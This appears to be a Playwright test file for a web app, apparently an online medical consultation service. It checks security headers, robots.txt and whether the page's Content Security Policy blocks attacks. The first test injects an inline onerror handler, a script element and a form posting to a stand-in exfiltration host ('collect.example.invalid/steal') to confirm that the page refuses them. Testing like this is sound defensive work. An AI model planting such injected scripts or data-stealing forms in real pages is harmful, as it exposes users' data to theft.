import { expect, test } from './fixtures';

// The page's policy itself: what it refuses, seen on a page of its own (the fixture's page fails a
// test on any refusal, which is what this test provokes).
test('the page refuses injected scripts, handlers and foreign forms; the server sends its headers', async ({
  browser,
  servers,
  admin,
}) => {
  void admin;
  const page = await browser.newPage();
  const answer = await page.goto(servers.appUrl + '/');
  expect(answer?.headers()['x-content-type-options']).toBe('nosniff');
  expect(answer?.headers()['referrer-policy']).toBe('strict-origin-when-cross-origin');
  await page.waitForFunction(() => !!(window as unknown as { __qzTest?: unknown }).__qzTest);

  const refused = await page.evaluate(async () => {
    const seen: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
    const w = window as unknown as Record<string, unknown>;
    document.body.insertAdjacentHTML('beforeend', '<img src="data:," onerror="window.__byHandler = 1">');
    const script = document.createElement('script');
    script.textContent = 'window.__byScript = 1';
    document.body.append(script);
    const form = document.createElement('form');
    form.method = 'post';
    form.action = 'https://collect.example.invalid/steal';
    document.body.append(form);
    form.submit();
    await new Promise((r) => setTimeout(r, 500));
    return { seen: [...new Set(seen)].sort(), ran: [w.__byHandler, w.__byScript] };
  });
  expect(refused.ran).toEqual([undefined, undefined]);
  expect(refused.seen).toEqual(['form-action', 'script-src-attr', 'script-src-elem']);
  expect(page.url()).toBe(servers.appUrl + '/');
  await page.close();
});

test("the host answers /robots.txt with the robots file, not the app's page, and the page describes the app", async ({
  page,
  servers,
}) => {
  const robots = await page.request.get(`${servers.appUrl}/robots.txt`);
  expect(robots.headers()['content-type']).toMatch(/^text\/plain/);
  expect(await robots.text()).toMatch(/^User-agent: \*$/m);
  await page.goto(servers.appUrl + '/');
  await expect(page.locator('meta[name="description"]')).toHaveAttribute('content', /在线问诊/);
});
